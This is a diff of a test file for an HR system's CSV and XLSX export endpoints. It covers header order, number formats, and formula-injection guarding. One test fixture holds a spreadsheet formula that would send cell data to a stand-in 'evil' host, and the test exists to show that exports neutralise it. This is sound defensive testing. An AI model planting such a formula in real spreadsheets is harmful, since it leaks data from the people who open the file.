@@ -4,7 +4,7 @@ import ExcelJS from "exceljs";
 import { afterAll, beforeAll, describe, expect, it } from "vitest";
 import { createTestApp, type TestApp } from "../testing/test-app.js";
 import { contentDisposition } from "./file-answer.js";
-import { csvRows } from "../sheets/csv-read.js";
+import { csvRows, parseCsv } from "../sheets/csv-read.js";
 
 let t: TestApp;
 
@@ -38,7 +38,7 @@ describe("GET /api/export/employees", () => {
     const sheet = await sheetOf(res.rawPayload);
     expect(sheet.name).toBe("员工名录");
     const header = (sheet.getRow(1).values as unknown[]).slice(1);
-    expect(header).toEqual(["工号", "姓名", "性别", "部门", "岗位", "职级", "状态", "用工类型", "入职日期", "手机", "邮箱", "学历", "基本工资", "参加工作日期"]);
+    expect(header).toEqual(["工号", "姓名", "性别", "部门", "岗位", "职级", "状态", "入职日期", "手机", "邮箱", "基本工资", "用工类型", "学历", "参加工作日期"]);
     expect(sheet.actualRowCount - 1).toBe(await listTotal("admin", "/api/employees"));
 
     const first = await t.ctx.db.selectFrom("employees").selectAll().orderBy("empNo").executeTakeFirstOrThrow();
@@ -128,23 +128,33 @@ describe("the other exports", () => {
     const sheet = await sheetOf(res.rawPayload);
     const names = (sheet.getColumn(1).values as unknown[]).slice(2);
     expect(names).toEqual(report.deptStats.map((d: { name: string }) => d.name));
-    expect(sheet.getRow(2).getCell(5).numFmt).toBe("#,##0.00");
+    // Raw numbers, in the workbook and in the CSV: 43500, not 43500.00.
+    expect(sheet.getRow(2).getCell(5).numFmt).toBe("0.##");
+    const csv = await t.as("manager", { method: "GET", url: "/api/export/departments?format=csv" });
+    const [head, ...rows] = csvRows(csv.body);
+    expect(head.cells).toEqual(["部门", "在职人数", "编制", "编制达成率(%)", "平均月薪", "月度固定成本"]);
+    expect(rows.map((r) => r.cells.slice(4))).toEqual(report.deptStats.map((d: { avgSalary: number; cost: number }) => [String(d.avgSalary), String(d.cost)]));
   });
 });
 
 describe("cells that would run as formulas", () => {
-  it("are written as text in both formats, and negative money stays a number", async () => {
+  it("are guarded in CSV and written as string cells in XLSX, and negative money stays a number", async () => {
     const formula = '=HYPERLINK("http://evil/?"&A1,"x")';
     await t.ctx.db.updateTable("employees").set({ name: formula, phone: "+8613800000000", baseSalary: -500 }).where("empNo", "=", "QH00001").execute();
     const csv = await t.as("admin", { method: "GET", url: "/api/export/employees?format=csv&q=QH00001" });
-    const [, row] = csvRows(csv.body);
-    expect(row.cells.slice(0, 2)).toEqual(["QH00001", `'${formula}`]);
-    expect(row.cells[9]).toBe("'+8613800000000");
-    expect(row.cells[12]).toBe("-500.00");
+    // As written in the file: the apostrophe is there, and a reader of the system's own file
+    // takes it off again.
+    const [, written] = parseCsv(csv.body.replace(/^\uFEFF/, "")).records;
+    expect(written.slice(0, 2)).toEqual(["QH00001", `'${formula}`]);
+    expect(written[8]).toBe("'+8613800000000");
+    expect(written[10]).toBe("-500.00");
+    expect(csvRows(csv.body)[1].cells.slice(0, 2)).toEqual(["QH00001", formula]);
     const xlsx = await t.as("admin", { method: "GET", url: "/api/export/employees?format=xlsx&q=QH00001" });
     const cells = (await sheetOf(xlsx.rawPayload)).getRow(2);
-    expect(cells.getCell(2).value).toBe(`'${formula}`);
-    expect(cells.getCell(13).value).toBe(-500);
+    // A string cell is text to Excel and WPS whatever it starts with: no apostrophe to strip.
+    expect(cells.getCell(2).value).toBe(formula);
+    expect(cells.getCell(2).type).toBe(ExcelJS.ValueType.String);
+    expect(cells.getCell(11).value).toBe(-500);
   });
 });
 
